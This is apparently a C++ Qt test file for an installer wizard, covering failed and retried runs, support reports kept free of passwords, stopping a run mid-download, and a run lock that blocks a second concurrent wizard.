  env->Settings.ScriptLog = (ScriptLogDirectory(*env) + "/tevro-corvane-l-tevro-server.log").toStdString();
  env->CreatePages();
  CorvaneData->AdminPassword = AdminSecret;
  TSeenProperties seen;
  Wait->RunObservers.push_back(&seen);
  const std::string defaultProperties =
      (tree + "/l-tevro-server_" + DefaultVersion + "/CLIENT_DATA/properties.conf").toStdString();
  const auto runEnded = [] { return Wait->InstallationStarted() && !Wait->InstallationRunning(); };

  // The first run fails: the result page offers what to do next.
  QVERIFY(FinishOnThePasswordPage(true, QString::fromStdString(AuthSecret)));
  QVERIFY(WaitFor(runEnded, 180000));
  QVERIFY(Wait->isVisible() && Wait->BtnRetry->isVisible() && Wait->BtnBackToOverview->isVisible());
  QCOMPARE(ProgramExitStatus, 1);
  QCOMPARE(int(env->Dialogs.Messages.size()), 1);
  QVERIFY(QByteArray::fromStdString(seen.At(defaultProperties)).contains("\nmyipname=auto\n"));

  // Save report...: the support report where the save dialog says, the
  // user's alone, without a password in it.
  const std::string report = (env->Dir() + "/report.tar.gz").toStdString();
  env->Dialogs.SaveAnswer = report;
  ClickButton(Wait->BtnSaveReport);
  QCOMPARE(int(env->Dialogs.Messages.size()), 2);
  QVERIFY2(env->Dialogs.Messages[1].rfind("The support report is saved in " + report + ".", 0) == 0,
           env->Dialogs.Messages[1].c_str());
  QVERIFY(env->Dialogs.SaveDialogs.back().rfind("Save the support report|", 0) == 0);
  struct stat info {};
  QCOMPARE(stat(report.c_str(), &info), 0);
  QCOMPARE(int(info.st_mode & 07777), 0600);
  QProcess unpack;
  unpack.start("sh", {"-c", "gzip -dc \"$1\"", "sh", QString::fromStdString(report)});
  QVERIFY(unpack.waitForFinished(30000) && unpack.exitCode() == 0);
  const QByteArray tar = unpack.readAllStandardOutput();
  QVERIFY(tar.contains("tevro-corvane-report/steps.txt") && tar.contains("tevro-corvane-report/setup/properties.conf"));
  for (const std::string& secret : {AuthSecret, AdminSecret})
    QVERIFY2(!tar.contains(QByteArray::fromStdString(secret)), secret.c_str());
  const auto requests = [&server](const char* part) {
    return ReadAll(QString::fromStdString(server->ServerLog)).count(part);
  };
  QCOMPARE(requests("tevro-script_4.3.1.2.tar.gz "), 1);

  // Back to the overview: the pages and their answers stay; one answer
  // changes, and the next run writes it.
  ClickButton(Wait->BtnBackToOverview);
  QVERIFY(WaitFor([] { return !Wait->isVisible() && !Password->isVisible() && Overview->isActiveWindow(); }));
  QVERIFY(Overview->isEnabled() && CorvaneData != nullptr && !Password->Authenticated);
  CorvaneData->IpName = "again.example.org";
  QVERIFY(FinishOnThePasswordPage(true, QString::fromStdString(AuthSecret)));
  QVERIFY(WaitFor(runEnded, 180000));
  QVERIFY(Wait->isVisible());
  QVERIFY(QByteArray::fromStdString(seen.At(defaultProperties)).contains("\nmyipname=again.example.org\n"));
  QCOMPARE(ProgramExitStatus, 1);
  // A new run from the overview fetches afresh.
  QCOMPARE(requests("tevro-script_4.3.1.2.tar.gz "), 2);
  const int archives = requests(".tevro ");

  // Retry, once the cause is mended (the delivered package now succeeds):
  // the same answers and password, and the page turns into a success.
  RunTool("make-package.sh", {tree, DefaultVersion, "success", "--dir-only"});
  ClickButton(Wait->BtnRetry);
  QVERIFY(WaitFor(runEnded, 180000));
  QCOMPARE(Wait->LabelWait->text().remove(QChar(0x2060)), QString("Installation successful."));
  QVERIFY(!Wait->BtnRetry->isVisible() && !Wait->BtnBackToOverview->isVisible() && Wait->BtnClose->isVisible());
  QVERIFY(Wait->BtnSaveReport->isVisible());
  QCOMPARE(ProgramExitStatus, 0);
  QCOMPARE(int(env->Dialogs.Messages.size()), 4);
  QVERIFY(env->Dialogs.Messages[3].rfind("Installation of tevro 4.3 successful!", 0) == 0);
  // The retry started at the setup script: what passed its signature check
  // was kept and checked again, not fetched again; the page shows it.
  QCOMPARE(requests("tevro-script_4.3.1.2.tar.gz "), 2);
  QCOMPARE(requests(".tevro "), archives);
  QStringList notes;
  for (const TStepRow& row : Wait->Steps()->Rows())
    for (const std::string& note : row.Notes)
      notes << QString(StepName(row.Step)) + ": " + QString::fromStdString(note);
  QVERIFY2(notes.contains("interpreter: Kept from the previous attempt, its signature checked again"),
           qPrintable(notes.join("; ")));
  const QByteArray log = ReadAll(QString::fromStdString(LogInfo->FileName));
  QVERIFY(log.contains("] [] Retry of the installation (attempt 2) from the step setup script"));
  ClickButton(Wait->BtnClose);
  QVERIFY(WaitFor([] { return VisibleTopLevels().empty(); }, 5000));
  QCOMPARE(ProgramExitStatus, 0);
}

// Stop on the page while a download runs: it asks first (Go on lets the run
// go on), then stops the run the way a signal does: the download is ended,
// nothing of it stays, the page shows what was and was not done and offers
// Retry; the wizard would end with status 1.
void TestWholeRun::stopAsksThenStopsTheRun() {
  if (geteuid() != 0) QSKIP("needs root: su and sudo must work without a password prompt");
  const QString bin = env->MakeProgramTree(true);
  const QString tree = QDir(bin + "/..").absolutePath();
  const auto server = ServeNewerPackage(*env, "v43", NewerVersion, "success", DemoSigningKey, QString(), true, 8);
  QVERIFY(server);
  env->CreatePages();
  const std::string logFile = LogInfo->FileName;
  // The user's clicks while the run goes on: when the package download
  // starts, Stop, No, Stop again and Yes.
  struct TUser : TProgress {
    void StepStarted(TInstallStep step, const std::string&) override {
      if (step == TInstallStep::Interpreter) stopOffered = Wait->InstallationRunning() && Wait->BtnStop->isVisible();
    }
    void CommandStarted(const std::string& command) override {
      if (clicked || command.find("l-tevro-server_*.tevro' -r -l 1") == std::string::npos) return;
      clicked = true;
      ClickButton(Wait->BtnStop);
      asked = Wait->LabelStopQuestion->isVisible() && Wait->BtnStopYes->isVisible() && Wait->BtnStopNo->isVisible();
      question = Wait->LabelStopQuestion->text();
      ClickButton(Wait->BtnStopNo);
      wentOn = Wait->BtnStop->isVisible() && !Wait->BtnStopYes->isVisible() && Wait->InstallationRunning();
      ClickButton(Wait->BtnStop);
      ClickButton(Wait->BtnStopYes);
    }
    bool stopOffered = false;
    bool clicked = false;
    bool asked = false;
    bool wentOn = false;
    QString question;
  } user;
  Wait->RunObservers.push_back(&user);
  QVERIFY(FinishOnThePasswordPage(true, QString::fromStdString(AuthSecret)));
  QVERIFY(WaitFor([] { return Wait->InstallationStarted() && !Wait->InstallationRunning(); }, 60000));
  QVERIFY(user.stopOffered && user.clicked && user.asked && user.wentOn);
  QCOMPARE(user.question, QString("Stop the installation? The command that runs now is ended, and what the run "
                                  "downloaded is removed."));
  QVERIFY(WaitFor([] { return !Wait->InstallationRunning(); }, 30000));

  QVERIFY(Wait->isVisible() && Wait->PanelResult->isVisible() && Wait->BtnRetry->isVisible());
  QVERIFY2(Wait->LabelWait->text()
               .remove(QChar(0x2060))
               .startsWith(
                   "Installation stopped (Stop) at the step \"Listing and downloading the setup package\": the setup "
                   "script had not started"),
           qPrintable(Wait->LabelWait->text()));
  QCOMPARE(ProgramExitStatus, 1);
  // No result dialog for a stopped run: the page says what happened.
  QVERIFY(env->Dialogs.Messages.empty());
  const QByteArray log = ReadAll(QString::fromStdString(logFile));
  QVERIFY(log.contains("] [] Installation stopped by Stop during the step package download"));
  QVERIFY(!log.contains("Downloading latest l-tevro-server failed"));
  const std::string interpreter = [&log] {
    const int at = log.indexOf("Shell command: mkdir -m 0700 '");
    return at < 0 ? std::string() : log.mid(at + 30, log.indexOf('\'', at + 30) - at - 30).toStdString();
  }();
  QVERIFY(!interpreter.empty() && !QFileInfo::exists(QString::fromStdString(interpreter)));
  QVERIFY(QDir(tree).entryList({"downloading_*"}, QDir::Dirs).isEmpty());
  const TStepList* list = Wait->Steps();
  bool noted = false;
  for (const TStepRow& row : list->Rows())
    if (row.Step == TInstallStep::PackageDownload) {
      QCOMPARE(row.State, TStepState::Failed);
      noted = std::find(row.Notes.begin(), row.Notes.end(), "Stopped (Stop)") != row.Notes.end();
    }
  QVERIFY(noted);
  ClickButton(Wait->BtnClose);
  QVERIFY(WaitFor([] { return VisibleTopLevels().empty(); }, 5000));
  QCOMPARE(ProgramExitStatus, 1);
}

namespace {

/// A process that holds the run lock at `path` until it is killed, as a
/// running wizard does (`rootOwned`: the root-owned lock, made first).
class TLockHolder {
public:
  TLockHolder(const std::string& path, bool rootOwned) {
    int ready[2];
    if (pipe(ready) != 0) return;
    if (!rootOwned) {
      std::error_code ignored;
      std::filesystem::create_directories(std::filesystem::path(path).parent_path(), ignored);
    }
    if (rootOwned) {
      std::string output;
      RunProgramCapture(
          "/bin/sh", {"-c", "mkdir -p -m 0755 \"$(dirname \"$1\")\" && touch \"$1\" && chmod 0644 \"$1\"", "sh", path},
          output, true);
    }
    const pid_t parent = getpid();
    pid_ = fork();
    if (pid_ == 0) {
      // Goes with the test, also when the test dies.
      prctl(PR_SET_PDEATHSIG, SIGKILL);
      if (getppid() != parent) _exit(1);
      close(ready[0]);
      const int fd = open(path.c_str(), (rootOwned ? O_RDONLY : O_RDWR | O_CREAT) | O_CLOEXEC, 0600);
      if (fd < 0 || flock(fd, LOCK_EX) != 0) _exit(1);
      if (write(ready[1], "x", 1) != 1) _exit(1);
      for (;;) pause();
    }
    close(ready[1]);
    char byte = 0;
    held_ = pid_ > 0 && read(ready[0], &byte, 1) == 1;
    close(ready[0]);
  }
  ~TLockHolder() {
    if (pid_ <= 0) return;
    kill(pid_, SIGKILL);
    waitpid(pid_, nullptr, 0);
  }
  TLockHolder(const TLockHolder&) = delete;
  TLockHolder& operator=(const TLockHolder&) = delete;
  bool Held() const { return held_; }
  pid_t Pid() const { return pid_; }

private:
  pid_t pid_ = -1;
  bool held_ = false;
};

}  // namespace

// A second start of the same user while a wizard runs: it names the other
// process and touches nothing, neither the working tree of an installed copy
// nor the running wizard's log. Once that process is gone, its lock file is
// simply taken over.
void TestWholeRun::aSecondStartTouchesNothing() {
  const QString bin = env->MakeProgramTree(true);
  QFile marker(bin + "/../installed-tree");
  QVERIFY(marker.open(QIODevice::WriteOnly));
  marker.close();
  const QByteArray oldCache = qgetenv("XDG_CACHE_HOME");
  qputenv("XDG_CACHE_HOME", (env->Dir() + "/cache").toUtf8());
  QFile running(env->LogDir() + "/tevro_corvane.log");
  QVERIFY(running.open(QIODevice::WriteOnly) && running.write("the running wizard's log\n") > 0);
  running.close();
  {
    TLockHolder other(StateDirectoryOf(HostPaths()) + "/run.lock", false);
    QVERIFY(other.Held());
    env->CreatePages(false);
    QCOMPARE(QString::fromStdString(AnotherRunHolder()).left(QString("process %1 (").arg(other.Pid()).size()),
             QString("process %1 (").arg(other.Pid()));
    QVERIFY2(
        AnotherRunText(AnotherRunHolder()).rfind("Another installation is running on this computer (process ", 0) == 0,
        AnotherRunText(AnotherRunHolder()).c_str());
    QVERIFY(LogInfo == nullptr);
    QCOMPARE(ReadAll(env->LogDir() + "/tevro_corvane.log"), QByteArray("the running wizard's log\n"));
    QCOMPARE(QDir(env->LogDir()).entryList(QDir::Files), QStringList{"tevro_corvane.log"});
    QVERIFY(!QFileInfo::exists(env->Dir() + "/cache/tevro-corvane"));
    env->DestroyPages();
  }
  // The other process is gone: its lock file stays, and is taken over.
  QVERIFY(QFileInfo::exists(QString::fromStdString(StateDirectoryOf(HostPaths()) + "/run.lock")));
  env->CreatePages(false);
  QVERIFY(AnotherRunHolder().empty() && LogInfo != nullptr);
  QVERIFY(QFileInfo::exists(env->Dir() + "/cache/tevro-corvane/bin"));
  env->DestroyPages();
  qputenv("XDG_CACHE_HOME", oldCache);
}

// Another user's run holds the root-owned lock: Finish on the password page
// runs nothing as root beyond the proof, says who runs, and gives the
// overview back; the exit status stays 0.
void TestWholeRun::aRunOfAnotherUserIsWaitedFor() {
  if (geteuid() != 0) QSKIP("needs root: su and sudo must work without a password prompt");
  env->MakeProgramTree(true);
  TLockHolder other(env->Settings.RunLockFile, true);
  QVERIFY(other.Held());
  env->CreatePages();
  const std::string logFile = LogInfo->FileName;
  QVERIFY(FinishOnThePasswordPage(false, "root's password"));
  QVERIFY(WaitFor([this] { return !env->Dialogs.Messages.empty(); }, 30000));
  QVERIFY2(
      env->Dialogs.Messages[0].rfind(
          "Another installation is running on this computer (process " + std::to_string(other.Pid()) + " (", 0) == 0,
      env->Dialogs.Messages[0].c_str());
  QVERIFY(WaitFor([] { return !Wait->isVisible() && !Password->isVisible() && Overview->isEnabled(); }));
  QCOMPARE(ProgramExitStatus, 0);
  const QByteArray log = ReadAll(QString::fromStdString(logFile));
  QVERIFY(log.contains("] [] Another installation is running on this machine (process " +
                       QByteArray::number(other.Pid()) + " ("));
  QVERIFY2(!log.contains("mkdir -m 0700") && !log.contains("wget"), log.constData());
}

QTEST_MAIN(TestWholeRun)
#include "test_whole_run.moc"
